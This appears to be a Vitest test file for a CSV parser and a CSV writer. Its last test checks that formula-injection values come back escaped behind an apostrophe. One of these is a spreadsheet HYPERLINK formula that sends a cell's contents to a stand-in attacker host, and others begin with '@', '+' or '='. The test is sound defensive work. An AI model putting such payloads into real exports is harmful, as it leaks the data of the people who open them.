import { describe, expect, it } from 'vitest';
import { csvText } from '@orvi/contract/csv';
import { CsvError, parseCsv } from './csv';

describe('parseCsv', () => {
  it.each([
    [
      'plain fields',
      'a,b,c\n1,2,3\n',
      [
        [1, ['a', 'b', 'c']],
        [2, ['1', '2', '3']],
      ],
    ],
    ['a quoted comma', 'x,"1, 2",y', [[1, ['x', '1, 2', 'y']]]],
    ['doubled quotes', '"say ""hi""",""', [[1, ['say "hi"', '']]]],
    [
      'a line break inside quotes, counted for the next record',
      '"one\ntwo",b\nc,d',
      [
        [1, ['one\ntwo', 'b']],
        [3, ['c', 'd']],
      ],
    ],
    [
      'CRLF ends, also inside quotes',
      'a,"b\r\nc"\r\nd,e\r\n',
      [
        [1, ['a', 'b\nc']],
        [3, ['d', 'e']],
      ],
    ],
    [
      'a byte-order mark and blank lines',
      '\uFEFFa,b\n\n\nc,d',
      [
        [1, ['a', 'b']],
        [4, ['c', 'd']],
      ],
    ],
    [
      'empty fields and no final newline',
      ',,\nx',
      [
        [1, ['', '', '']],
        [2, ['x']],
      ],
    ],
    ['a quote inside an unquoted field', 'in"ch,b', [[1, ['in"ch', 'b']]]],
  ])('reads %s', (_case, text, expected) => {
    expect(parseCsv(text).map((r) => [r.line, r.fields])).toEqual(expected);
  });

  it.each([
    ['an unclosed quote, at the line it opens', 'a,b\nc,"never\nclosed', 2],
    ['text after a closing quote', 'a\n"x"y,z', 2],
  ])('refuses %s', (_case, text, line) => {
    // The try block below would pass silently if nothing were thrown, so the throw itself is
    // asserted first.
    expect(() => parseCsv(text)).toThrow(CsvError);
    try {
      parseCsv(text);
    } catch (err) {
      expect((err as CsvError).line).toBe(line);
    }
  });
});

describe('the shared CSV writer read back', () => {
  it('keeps every cell, with formula starts behind an apostrophe and numbers as written', () => {
    const rows = [
      ['=HYPERLINK("http://evil.example/x?"&C2,"Open")', -250],
      ['+1', '-250.00'],
      ['@cmd', 'a "quoted", line\nbreak'],
      ['\t=1', '\r=2'],
    ];
    const read = parseCsv(csvText(['name', 'amount'], rows)).map((r) => r.fields);
    expect(read).toEqual([
      ['name', 'amount'],
      [`'=HYPERLINK("http://evil.example/x?"&C2,"Open")`, '-250'],
      [`'+1`, '-250.00'],
      [`'@cmd`, 'a "quoted", line\nbreak'],
      [`'\t=1`, `'\r=2`],
    ]);
  });
});
